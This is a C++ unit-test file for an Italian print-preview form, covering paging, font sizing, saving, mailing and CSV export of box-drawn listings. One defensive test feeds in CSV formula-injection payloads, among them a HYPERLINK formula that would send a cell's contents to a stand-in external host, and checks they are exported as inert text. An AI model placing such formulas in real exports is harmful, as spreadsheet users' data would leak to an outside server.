// The text preview driven as a user works it, and the CSV export line by line.
#include "printing/Anteprima.h"

#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "platform/files/files.h"
#include "platform/forms/headless.h"
#include "printing/file_stampa.h"
#include "printing/posta.h"
#include "testsupport/test_data_folder.h"

using namespace printing;

namespace {

class Preview : public ::testing::Test {
protected:
    Preview() : prima_(files::CurrentWorkstation()) { files::SetWorkstation({3, 0, ""}); }
    ~Preview() override { files::SetWorkstation(prima_); }

    // Lines of the box shown, without their line ends.
    static std::vector<std::string> Righe(const Anteprima& a) {
        std::vector<std::string> v;
        const std::string& t = a.Text1->Text();
        for (size_t i = 0; i < t.size();) {
            const size_t f = t.find("\r\n", i);
            EXPECT_NE(f, std::string::npos) << "a line without its CR LF";
            if (f == std::string::npos) break;
            v.push_back(t.substr(i, f - i));
            i = f + 2;
        }
        return v;
    }
    static std::string Riga(int n) {  // line n, 100 characters
        std::string r = "riga " + std::to_string(n);
        return r + std::string(100 - r.size(), '.');
    }

    TestDataFolder data;
    forms::HeadlessDriver ui;

private:
    files::Workstation prima_;
};

}  // namespace

TEST_F(Preview, PagesThroughALongReport) {
    std::vector<std::string> righe;
    for (int i = 1; i <= 300; ++i) righe.push_back(Riga(i));
    ASSERT_TRUE(ScriviFileStampa(righe));
    auto& a = ui.start<Anteprima>();
    auto pagina = Righe(a);
    ASSERT_EQ(pagina.size(), 200u);
    EXPECT_EQ(pagina.front(), Riga(1));
    EXPECT_EQ(pagina.back(), Riga(200));
    EXPECT_EQ(a.CaratteriLetti, 20000);
    EXPECT_EQ(a.AltrePagine, 1);

    a.Tasto(3).click();  // &Avanti
    pagina = Righe(a);
    ASSERT_EQ(pagina.size(), 100u);
    EXPECT_EQ(pagina.front(), Riga(201));
    EXPECT_EQ(a.AltrePagine, 0);
    EXPECT_EQ(a.ActiveControl(), &*a.Text1);

    a.Tasto(3).click();  // at the end: the page stays
    EXPECT_EQ(Righe(a), pagina);
    EXPECT_EQ(a.ActiveControl(), &*a.Text1);

    a.Tasto(4).click();  // &Inizio reads a longer page
    pagina = Righe(a);
    ASSERT_EQ(pagina.size(), 260u);
    EXPECT_EQ(pagina.front(), Riga(1));
    EXPECT_EQ(pagina.back(), Riga(260));
    EXPECT_EQ(a.AltrePagine, 1);
    EXPECT_EQ(a.ActiveControl(), &*a.Text1);

    a.Tasto(0).click();
    EXPECT_TRUE(a.WasUnloaded());
}

TEST_F(Preview, ShowsTheBoxCharactersConverted) {
    ASSERT_TRUE(ScriviFileStampa({"\xDA\xC4\xC4\xBF", "\xB3" "Ab\xB3", "\xC0\xC4\xC4\xD9"}));
    auto& a = ui.start<Anteprima>();
    EXPECT_EQ(a.Text1->Text(), "----\r\n|Ab|\r\n----\r\n");
    EXPECT_EQ(a.Text1->Font().Name, "Courier New");
    EXPECT_EQ(a.AltrePagine, 0);
}

TEST_F(Preview, OpenedWithoutAPrintFileClosesWithoutAWord) {
    ui.expectDialog("Anteprima");
    ApriAnteprima();
    ui.verifyAllExpectationsMet();
    EXPECT_EQ(forms::App().IfLoaded<Anteprima>(), nullptr);
}

TEST_F(Preview, OpenedModallyShowsTheFirstPage) {
    ASSERT_TRUE(ScriviFileStampa({"prima", "seconda"}));
    ui.expectDialog("Anteprima", [](forms::Form& f) {
        auto& a = static_cast<Anteprima&>(f);
        EXPECT_EQ(a.Text1->Text(), "prima\r\nseconda\r\n");
        a.Tasto(0).click();
    });
    ApriAnteprima();
    ui.verifyAllExpectationsMet();
}

TEST_F(Preview, TypeGrowsAndShrinksDownToOnePoint) {
    ASSERT_TRUE(ScriviFileStampa({"x"}));
    auto& a = ui.start<Anteprima>();
    const double iniziale = a.Text1->Font().Size;
    a.Tasto(2).click();
    a.Tasto(2).click();
    EXPECT_EQ(a.Text1->Font().Size, iniziale + 2);
    for (int i = 0; i < 30; ++i) a.Tasto(1).click();
    EXPECT_EQ(a.Text1->Font().Size, 1);
    a.Tasto(2).click();
    EXPECT_EQ(a.Text1->Font().Size, 2);
}

TEST_F(Preview, SavesTheEditedTextIntoThePrintFile) {
    ASSERT_TRUE(ScriviFileStampa({"Totale: 10", "fine"}));
    auto& a = ui.start<Anteprima>();
    a.Text1->SetFocus();
    a.Text1->SetSelStart(8);
    a.Text1->SetSelLength(2);
    a.Text1(0).type("12");
    a.Tasto(6).click();  // Sa&lva: one more empty line at the end
    EXPECT_EQ(files::ReadAll("fd3"), "Totale: 12\r\nfine\r\n\r\n");
    EXPECT_EQ(Righe(a), (std::vector<std::string>{"Totale: 12", "fine"}));

    a.Tasto(6).click();  // the box has not changed: the same file
    EXPECT_EQ(files::ReadAll("fd3"), "Totale: 12\r\nfine\r\n\r\n");

    a.Tasto(4).click();  // the reloaded page shows the empty line, saved once more
    a.Tasto(6).click();
    EXPECT_EQ(files::ReadAll("fd3"), "Totale: 12\r\nfine\r\n\r\n\r\n");
}

TEST_F(Preview, SavingOnePageOfSeveralKeepsTheOthers) {
    std::vector<std::string> righe;
    for (int i = 1; i <= 300; ++i) righe.push_back(Riga(i));
    ASSERT_TRUE(ScriviFileStampa(righe));
    auto& a = ui.start<Anteprima>();
    a.Tasto(3).click();  // the second page: lines 201 to 300
    a.Text1->SetText("corretta\r\n");
    a.Tasto(6).click();
    std::vector<std::string> attese(righe.begin(), righe.begin() + 200);
    attese.push_back("corretta");
    EXPECT_EQ(LeggiFileStampa(), attese);
    a.Tasto(6).click();  // saving again changes nothing
    EXPECT_EQ(LeggiFileStampa(), attese);

    a.Tasto(3).click();  // no more pages were pending: the box stays
    EXPECT_EQ(a.Text1->Text(), "corretta\r\n");
    a.Tasto(4).click();
    EXPECT_EQ(Righe(a).front(), Riga(1));
}

TEST_F(Preview, MailsTheTextAsTheBoxHoldsIt) {
    ASSERT_TRUE(ScriviFileStampa({"uno", "due"}));
    auto& a = ui.start<Anteprima>();
    a.Text1->SetText("uno\r\ndue modificato\r\n");
    a.Tasto(5).click();
    EXPECT_EQ(files::ReadAll("e-mail3.txt"), "OGGETTO\r\nuno\r\ndue modificato\r\n\r\n");
    ASSERT_EQ(ui.started().size(), 1u);
    EXPECT_EQ(ui.started()[0].name, ProgrammaPosta);
}

TEST_F(Preview, ExportsTheSavedFileAndOpensTheCsv) {
    // A small box-drawn table with Italian numbers, as the listings write it.
    ASSERT_TRUE(ScriviFileStampa({
        "\xDA\xC4\xC4\xC4\xC4\xC4\xC4\xC2\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xBF",
        "\xB3" "ROSSI \xB3 1.234,56\xB3",
        "\xB3" "NERI  \xB3   -12,50\xB3",
        "\xB3" "ORE   \xB3    12.30\xB3",
        "\xC3\xC4\xC4\xC4\xC4\xC4\xC4\xC5\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xB4",
        "\xC0\xC4\xC4\xC4\xC4\xC4\xC4\xC1\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xC4\xD9",
    }));
    const struct {
        const char* caso;
        std::vector<std::string> impostazioni;  // empty: no settings file
        std::vector<std::string> csv;
    } casi[] = {
        {"senza impostazioni", {},
         {",      ,         ,", ",ROSSI ,€1234.56,", ",NERI  ,  €-12.50,", ",ORE   ,    1230,", ",      ,         ,",
          ",      ,         ,"}},
        {"alla italiana", {";", ",", "€"},
         {";      ;         ;", ";ROSSI ;€1234,56;", ";NERI  ;  €-12,50;", ";ORE   ;    1230;", ";      ;         ;",
          ";      ;         ;"}},
        {"senza simbolo, separatori con spazi", {" | ", " . ", ""},
         {" |        |           | ", " | ROSSI  |  1234 . 56 | ", " | NERI   |    -12 . 50 | ", " | ORE    |     1230 | ",
          " |        |           | ", " |        |           | "}},
        {"una riga sola", {"\t"},
         {"\t      \t         \t", "\tROSSI \t€1234.56\t", "\tNERI  \t  €-12.50\t", "\tORE   \t    1230\t",
          "\t      \t         \t", "\t      \t         \t"}},
    };
    auto& a = ui.start<Anteprima>();
    a.Text1->SetText("non salvato\r\n");  // the export reads the file on disk
    for (const auto& c : casi) {
        SCOPED_TRACE(c.caso);
        std::filesystem::remove(data.path() / "SeparatoreXLS.txt");
        if (!c.impostazioni.empty()) data.writeText("SeparatoreXLS.txt", c.impostazioni);
        ui.launcher().calls.clear();
        a.Tasto(7).click();
        std::string atteso;
        for (const auto& r : c.csv) atteso += r + "\r\n";
        EXPECT_EQ(files::ReadAll("fd3.csv"), atteso);
        EXPECT_EQ(ui.documents(), std::vector<std::string>{"fd3.csv"});
    }
}

TEST_F(Preview, TextsASpreadsheetWouldTakeForFormulasAreExportedAsText) {
    // Names and notes come from outside: the export must not hand the
    // spreadsheet a formula, while numbers and amounts stay numbers.
    const struct {
        const char* cella;  // as the listing prints it between two bars
        const char* csv;    // the field written, default settings
    } casi[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1)", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1)\""},
        {"  =1+1", "'  =1+1"},
        {"+39 0541 123456", "'+39 0541 123456"},
        {"@SOMMA(A1:A9)", "'@SOMMA(A1:A9)"},
        {"-1+2", "'-1+2"},
        {"\tTAB", "'\tTAB"},
        {"ROSSI", "ROSSI"},
        {"  -12,50", " €-12.50"},
        {"+5", "+5"},
        {"-7", "-7"},
    };
    std::vector<std::string> righe;
    for (const auto& c : casi) righe.push_back(std::string("\xB3") + c.cella + "\xB3");
    ASSERT_TRUE(ScriviFileStampa(righe));
    auto& a = ui.start<Anteprima>();
    a.Tasto(7).click();
    const auto csv = files::SplitLines(files::ReadAll("fd3.csv").value_or(""));
    ASSERT_GE(csv.size(), std::size(casi));
    for (size_t i = 0; i < std::size(casi); ++i) EXPECT_EQ(csv[i], std::string(",") + casi[i].csv + ",") << casi[i].cella;
    EXPECT_EQ(ui.documents(), std::vector<std::string>{"fd3.csv"});
}

TEST_F(Preview, ExportThatCannotWriteTellsAndOpensNothing) {
    ASSERT_TRUE(ScriviFileStampa({"1,50"}));
    std::filesystem::create_directory(data.path() / "fd3.csv");
    auto& a = ui.start<Anteprima>();
    ui.expectMsgBox("Impossibile scrivere il file fd3.csv: forse è ancora aperto nel foglio di calcolo.",
                    "Esportazione Excel", forms::vbOK, forms::vbExclamation);
    a.Tasto(7).click();
    ui.verifyAllExpectationsMet();
    EXPECT_TRUE(ui.documents().empty());
}

TEST(RigaXLS, AFieldHoldingTheSeparatorIsQuoted) {
    SeparatoriXLS s;
    s.SeparatoreCampi = ";";
    s.SeparatoreDecimali = ",";
    EXPECT_EQ(RigaXLS("\xB3" "ROSSI; MARIO\xB3 1.234,50\xB3", s), ";\"ROSSI; MARIO\";€1234,50;");
}

TEST(RigaXLS, EachCharacterByItsNeighbours) {
    const SeparatoriXLS s;  // ",", ".", "€"
    const struct {
        const char* riga;
        const char* csv;
    } casi[] = {
        {"\xC4\xC4\xC4", "   "},              // a rule becomes blanks
        {"\xC4\xC4\xB4", "  ,"},              // a right tee ends it with the separator
        {"\xC4\xC4\xB4\xC4\xC4\xC4", "      "},  // inside the line it is a blank
        {"|a|", ",a,"},
        {",5", " 5"},                         // no digit before: not a decimal comma
        {".5", ".5"},
        {"1,2", "1 2"},                       // one digit after is not enough
        {"1.2", "1.2"},
        {"12,345", "12.345"},                 // no blank to take the currency sign
        {"x 1.000.000,00", "x€1000000.00"},   // only the last blank before the comma
        {"a - b", "a   b"},                   // a dash not before a digit
        {"-5", "-5"},
        {"--5", " -5"},
        {"a, b.", "a  b."},
        // Capitals that share their codes with frame corners stay letters in names
        {"\xB3" "CANT\xD9\xB3\xC0NGELO\xB3", ",CANT\xD9,\xC0NGELO,"},
        {"\xB3" "D\xB4" "ANNA\xB3", ",D\xB4" "ANNA,"},
        {"\xC0\xC4\xC1\xC4\xD9", ", , ,"},  // while a bottom rule keeps its corners
        {"\xB3" "J\xC4GER HANS\xB3\xC1LVAREZ\xB3", ",J\xC4GER HANS,\xC1LVAREZ,"},
        // a quote in a field is quoted, as spreadsheets expect
        {"\xB3" "A \"B\"\xB3", ",\"A \"\"B\"\"\","},
    };
    for (const auto& c : casi) {
        SCOPED_TRACE(c.riga);
        EXPECT_EQ(RigaXLS(c.riga, s), c.csv);
    }
}
